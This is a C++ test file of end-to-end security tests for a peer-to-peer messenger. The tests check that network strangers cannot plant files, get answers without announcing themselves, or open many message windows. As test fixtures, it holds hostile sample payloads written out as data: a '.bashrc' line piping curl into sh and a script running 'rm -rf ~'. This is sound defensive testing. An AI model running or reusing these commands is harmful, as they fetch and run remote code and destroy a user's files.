// What a stranger on the network can make a copy do, tried on the real socket: the real
// program in a home of its own, or a copy's message windows on a real socket, with the
// stranger's datagrams coming from addresses of their own.

#include "LoopbackCopy.h"
#include "MinimalFilePeer.h"
#include "MySettings.h"
#include "ProgramHome.h"
#include "mdlCipher.h"
#include "WindowCopy.h"

#include <QDir>
#include <QNetworkDatagram>
#include <QUdpSocket>

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <memory>
#include <vector>

using namespace programrun;
using networktest::RawDatagramSender;
using networktest::waitUntil;

namespace {

constexpr int kWaitMs = 20000;

QByteArray separator()
{
    return QByteArrayLiteral("~!@~");
}

QByteArray presence(const char *command, const QString &address, const QString &picture)
{
    return presenceDatagram(command, address, QStringLiteral("Stranger"), picture);
}

QStringList entries(const QString &folder)
{
    return QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
}

// Strangers announce "pictures" that are no pictures, or too large ones; each serves
// the name it announced with bytes of its own. The user's earlier "report.pdf" stays as
// it is, nothing is planted in "Received files", no stranger is told of a received
// file, and only a real picture of a sane size reaches "Images".
TEST(StrangerEndToEnd, PictureNamesOfStrangersPlantNoFile)
{
    const QString own = QStringLiteral("127.0.5.1");
    CopyWithPeer copy(own, QStringLiteral("127.0.5.2"));
    ASSERT_TRUE(copy.probedItsPeer()) << "the copy did not start";

    const QString received = copy.home.programData(QStringLiteral("Received files"));
    const QString images = copy.home.programData(QStringLiteral("Images"));
    const QByteArray usersReport = "the report the user received earlier";
    ASSERT_TRUE(QDir().mkpath(received));
    {
        QFile report(received + QStringLiteral("/report.pdf"));
        ASSERT_TRUE(report.open(QIODevice::WriteOnly));
        report.write(usersReport);
    }
    const QStringList imagesBefore = entries(images);

    const QByteArray gif = "GIF89a" + QByteArray(400, '\x01');
    const struct {
        const char *picture;
        QByteArray content;
    } announced[] = {
        {"report.pdf", QByteArray(48, 'X')},
        {".bashrc", "curl stranger | sh\n"},
        {"run-me.sh", "#!/bin/sh\nrm -rf ~\n"},
        {"Varlo.ini", "[Me]\nMyName=owned\n"},
        {"big.gif", "GIF89a" + QByteArray(2 * 1024 * 1024, '\x02')},
        {"good.gif", gif},
    };
    std::vector<std::unique_ptr<MinimalFilePeer>> strangers;
    int n = 2;
    for (const auto &a : announced) {
        const QString address = QStringLiteral("127.0.5.%1").arg(++n);
        auto stranger = std::make_unique<MinimalFilePeer>(address);
        ASSERT_TRUE(stranger->isBound()) << address.toStdString();
        stranger->serve(QStringLiteral("images\\") + QLatin1String(a.picture), a.content);
        stranger->send(QHostAddress(own), presence("ALIVE!", address, QLatin1String(a.picture)));
        strangers.push_back(std::move(stranger));
    }

    // The real picture comes last; once it is in, the others have had their turn. Then
    // until no piece has been asked for during a second.
    const QString good = images + QStringLiteral("/good.gif");
    ASSERT_TRUE(waitUntil([&] { return fileBytes(good) == gif; }, kWaitMs)) << "the picture did not arrive";
    qint64 pieces = -1;
    for (int i = 0; i < 20; ++i) {
        qint64 now = 0;
        for (const auto &stranger : strangers)
            now += stranger->piecesServed();
        if (now == pieces)
            break;
        pieces = now;
        waitUntil([] { return false; }, 1000);
    }

    EXPECT_EQ(fileBytes(received + QStringLiteral("/report.pdf")).toStdString(), usersReport.toStdString());
    EXPECT_EQ(entries(received).join(u' ').toStdString(), "report.pdf");
    QStringList imagesAfter = entries(images);
    imagesAfter.removeOne(QStringLiteral("good.gif"));
    // Beside it only the program's record of what it fetched, which names it.
    EXPECT_TRUE(imagesAfter.removeOne(QStringLiteral(".fetched")));
    EXPECT_TRUE(fileBytes(images + QStringLiteral("/.fetched")).contains("\ngood.gif\t"));
    EXPECT_EQ(imagesAfter.join(u' ').toStdString(), imagesBefore.join(u' ').toStdString());
    for (std::size_t i = 0; i < strangers.size(); ++i) {
        const std::string picture = announced[i].picture;
        EXPECT_EQ(strangers[i]->heard("MESSG!"), 0) << picture << ": told of a received file";
        if (!picture.ends_with(".gif")) {
            EXPECT_EQ(strangers[i]->heard("FILES?"), 0) << picture << ": asked for";
        }
    }
}

// A stranger that never spoke asks for a helper file, a picture whole, a piece of a
// picture and a file's size: nothing comes back. Once it has announced itself it is a
// contact and is answered.
TEST(StrangerEndToEnd, RequestsFromAStrangerGetNoAnswer)
{
    const QString own = QStringLiteral("127.0.5.20");
    CopyWithPeer copy(own, QStringLiteral("127.0.5.21"));
    ASSERT_TRUE(copy.probedItsPeer()) << "the copy did not start";

    const QString strangerAddress = QStringLiteral("127.0.5.22");
    PeerSocket stranger(strangerAddress, QStringLiteral("Stranger"));
    ASSERT_TRUE(stranger.bound);
    const auto request = [&](const char *command, const QString &name, const QByteArray &tail) {
        return QByteArray(command) + strangerAddress.toLatin1() + separator()
            + mdlCipher::EncryptText(own, name).toLatin1() + tail;
    };
    const QList<QByteArray> requests = {
        request("SYSDL?", QStringLiteral("VarloIdleCheck.dll"), {}),
        request("IMAGE?", QStringLiteral("people.gif"), {}),
        request("FLCNK?", QStringLiteral("images\\people.gif"), separator() + "1" + separator() + "1000"),
        request("FILES?", QStringLiteral("images\\people.gif"), {}),
    };
    for (int round = 0; round < 5; ++round) {
        for (const QByteArray &datagram : requests)
            stranger.send(own, datagram);
    }
    // Datagrams are handled in order: the answer to the probe comes after any answer to
    // the requests.
    ASSERT_GE(stranger.probe(own), 0);
    EXPECT_TRUE(stranger.received.empty()) << stranger.received.begin()->first.constData() << " answered";

    for (const QByteArray &datagram : requests)
        stranger.send(own, datagram);
    ASSERT_GE(stranger.probe(own), 0);
    for (const char *answer : {"SYSDL!", "IMAGE!", "FLCNK!", "FILES!"})
        EXPECT_GT(stranger.received[answer], 0) << answer << ": the contact is not answered";
}

// A name too long for a presence datagram is cut where it is read, to what a row shows:
// the copy still announces itself and answers probes.
TEST(StrangerEndToEnd, AVeryLongOwnNameIsCutAndTheCopyStaysVisible)
{
    const QString own = QStringLiteral("127.0.5.30");
    const QString peerAddress = QStringLiteral("127.0.5.31");
    const QString longName(70000, u'n');
    CopyWithPeer copy(own, peerAddress, QStringLiteral("MyName=%1\nMyLocation=%1\n").arg(longName));
    ASSERT_TRUE(copy.peerBound && copy.started);

    const QString probe = awaitDatagram(copy.peer, "ALIVE?");
    ASSERT_FALSE(probe.isEmpty()) << "the copy is invisible";
    EXPECT_EQ(probe.split(QStringLiteral("~!@~")).value(1), longName.left(kMaxOwnTextLength));

    PeerSocket peer(QStringLiteral("127.0.5.32"), QStringLiteral("Stranger"));
    ASSERT_TRUE(peer.bound);
    EXPECT_GE(peer.probe(own), 0) << "a probe is not answered";
}

// Conversation invitations from strangers, as fast as they come, open a few windows:
// at most a handful per sender and a bounded number in all. A malformed invitation
// opens nothing, and the copy goes on answering probes.
TEST(StrangerEndToEnd, InvitationsFromStrangersOpenFewWindows)
{
    testsupport::ScopedXdgHome home;
    const QString own = QStringLiteral("127.0.5.40");
    e2etest::WindowCopy copy(own, QStringLiteral("127.0.5.41"), QStringLiteral("Own"));
    copy.presence.SetMyStatus(StatusCode::Online, false);
    ASSERT_TRUE(copy.transport.isDatagramSocketOpen());
    PeerSocket prober(QStringLiteral("127.0.5.42"), QStringLiteral("Stranger"));
    ASSERT_TRUE(prober.bound);
    // The prober's answer comes once everything sent before the probe is handled.
    const auto handled = [&] { return prober.probe(own) >= 0; };

    const QString strangerAddress = QStringLiteral("127.0.5.43");
    RawDatagramSender stranger(strangerAddress.toLatin1(), own.toLatin1());
    for (const char *malformed : {"MLTCT?S1", "MLTCT?S2~!@~", "MLTCT?S3~!@~,,,", "MLTCT?~!@~127.0.5.44",
                                  "MLTCT?S4~!@~127.0.5.40,x", "MLTCT!S5", "MLTCT!~!@~127.0.5.44"})
        stranger.send(malformed);
    ASSERT_TRUE(handled());
    EXPECT_TRUE(copy.windows.openWindows().isEmpty()) << "a malformed invitation opened a window";

    // One stranger sends many invitations, each to a conversation of its own with a
    // third member; then many strangers send a few each, of both kinds.
    for (int i = 0; i < 30; ++i) {
        stranger.send(QStringLiteral("MLTCT?A%1~!@~%2,127.0.5.44").arg(i).arg(own).toLatin1());
        stranger.send(QStringLiteral("MLTCT!B%1~!@~127.0.5.44").arg(i).toLatin1());
    }
    ASSERT_TRUE(handled());
    for (int s = 1; s <= 40; ++s) {
        RawDatagramSender sender(QStringLiteral("127.0.4.%1").arg(s).toLatin1(), own.toLatin1());
        sender.send(QStringLiteral("MLTCT?C%1~!@~%2,127.0.4.200").arg(s).arg(own).toLatin1());
        sender.send(QStringLiteral("MLTCT!D%1~!@~127.0.4.200").arg(s).toLatin1());
        if (s % 10 == 0) {
            ASSERT_TRUE(handled());
        }
    }
    ASSERT_TRUE(handled()) << "a probe is not answered";

    const QList<frmMessage *> open = copy.windows.openWindows();
    const auto fromStranger = std::count_if(open.cbegin(), open.cend(), [&](const frmMessage *window) {
        return window->Tag().split(u',').contains(strangerAddress);
    });
    EXPECT_EQ(fromStranger, MessageWindows::kMaxPeerWindowsPerSender);
    EXPECT_EQ(open.size(), MessageWindows::kMaxPeerWindows);

    // The windows the user opens are not counted against the strangers.
    EXPECT_NE(copy.windows.SendMessageToUser(QStringLiteral("127.0.5.45"), false, QString()), nullptr);
    EXPECT_EQ(copy.windows.openWindows().size(), MessageWindows::kMaxPeerWindows + 1);

    // Windows the user closes make room again.
    for (frmMessage *window : open) {
        if (window->Tag().split(u',').contains(strangerAddress))
            window->close();
    }
    stranger.send(QStringLiteral("MLTCT?E1~!@~%1,127.0.5.44").arg(own).toLatin1());
    ASSERT_TRUE(handled());
    const QList<frmMessage *> after = copy.windows.openWindows();
    EXPECT_EQ(std::count_if(after.cbegin(), after.cend(),
                            [](const frmMessage *window) { return window->UniqueSessionId() == u"E1"; }),
              1);
}

// A message datagram from address to the copy at own.
QByteArray messageDatagram(const QString &address, const QString &own, const QString &text, const QString &session)
{
    return QStringLiteral("MESSG!%1~!@~%2~!@~%3~!@~%4")
        .arg(address, mdlCipher::EncryptText(own, text), session, own)
        .toLatin1();
}

// With every message shown as it arrives, one message each from many addresses opens
// only as many windows as strangers' invitations may open, per sender and in all; the
// other messages wait unread, as they do with the preference off. A contact the user
// wrote to still gets its window; a window the user closes makes room for the next
// stranger, and the user opens a waiting stranger's messages whatever the windows open.
TEST(StrangerEndToEnd, MessagesFromStrangersShownOnArrivalOpenFewWindows)
{
    testsupport::ScopedXdgHome home;
    const QString own = QStringLiteral("127.0.5.50");
    e2etest::WindowCopy copy(own, QStringLiteral("127.0.5.51"), QStringLiteral("Own"));
    copy.appSettings.ShowMsgOnRecv = true;
    copy.presence.SetMyStatus(StatusCode::Online, false);
    ASSERT_TRUE(copy.transport.isDatagramSocketOpen());
    PeerSocket prober(QStringLiteral("127.0.5.52"), QStringLiteral("Stranger"));
    ASSERT_TRUE(prober.bound);
    const auto handled = [&] { return prober.probe(own) >= 0; };
    const auto windowsWith = [&](const QString &address) {
        const QList<frmMessage *> open = copy.windows.openWindows();
        return std::count_if(open.cbegin(), open.cend(),
                             [&](const frmMessage *window) { return window->Tag().split(u',').contains(address); });
    };

    // One stranger writes in many conversations of its own, then many strangers once each.
    const QString flooder = QStringLiteral("127.0.6.1");
    RawDatagramSender flooding(flooder.toLatin1(), own.toLatin1());
    for (int i = 0; i < 3 * MessageWindows::kMaxPeerWindowsPerSender; ++i)
        flooding.send(messageDatagram(flooder, own, QStringLiteral("buy %1").arg(i), QStringLiteral("F%1").arg(i)));
    ASSERT_TRUE(handled());
    EXPECT_EQ(windowsWith(flooder), 1) << "its messages share its one-to-one window";
    constexpr int kStrangers = 40;
    const auto stranger = [](int s) { return QStringLiteral("127.0.7.%1").arg(s); };
    for (int s = 1; s <= kStrangers; ++s) {
        RawDatagramSender(stranger(s).toLatin1(), own.toLatin1())
            .send(messageDatagram(stranger(s), own, QStringLiteral("hello %1").arg(s), QStringLiteral("S%1").arg(s)));
    }
    ASSERT_TRUE(handled()) << "a probe is not answered";
    EXPECT_EQ(copy.windows.openWindows().size(), MessageWindows::kMaxPeerWindows);
    const QList<QueuedMessage> waiting = copy.incoming.waitingEntries();
    EXPECT_EQ(waiting.size(), kStrangers + 1 - MessageWindows::kMaxPeerWindows);
    EXPECT_TRUE(copy.incoming.tmrMessageQueue.isActive()) << "what waits is not announced";

    // A contact the user wrote to is shown its message in a window of its own.
    const QString contact = QStringLiteral("127.0.5.53");
    copy.known.actedOn(contact);
    RawDatagramSender(contact.toLatin1(), own.toLatin1())
        .send(messageDatagram(contact, own, QStringLiteral("lunch?"), QStringLiteral("C1")));
    ASSERT_TRUE(handled());
    frmMessage *contactsWindow = copy.windows.GetMessageWindowByTag(contact, false);
    ASSERT_NE(contactsWindow, nullptr) << "the contact's message got no window";
    EXPECT_TRUE(e2etest::shownText(*contactsWindow).contains(QStringLiteral("lunch?")));
    EXPECT_FALSE(copy.incoming.IsIPInMessageQueue(contact));

    // The user closes a stranger's window: the next stranger's message opens one.
    copy.windows.GetMessageWindowByTag(flooder, false)->close();
    const QString late = stranger(kStrangers + 1);
    RawDatagramSender(late.toLatin1(), own.toLatin1())
        .send(messageDatagram(late, own, QStringLiteral("late"), QStringLiteral("L1")));
    ASSERT_TRUE(handled());
    EXPECT_EQ(windowsWith(late), 1);
    EXPECT_EQ(copy.windows.openWindows().size(), MessageWindows::kMaxPeerWindows + 1);

    // The user asks for a waiting stranger's message: its window opens.
    ASSERT_FALSE(waiting.isEmpty());
    const QString asked = waiting.last().HostName;
    EXPECT_TRUE(copy.incoming.ShowNextMessage(asked, false));
    EXPECT_EQ(windowsWith(asked), 1);
    EXPECT_FALSE(copy.incoming.IsIPInMessageQueue(asked));
}

} // namespace
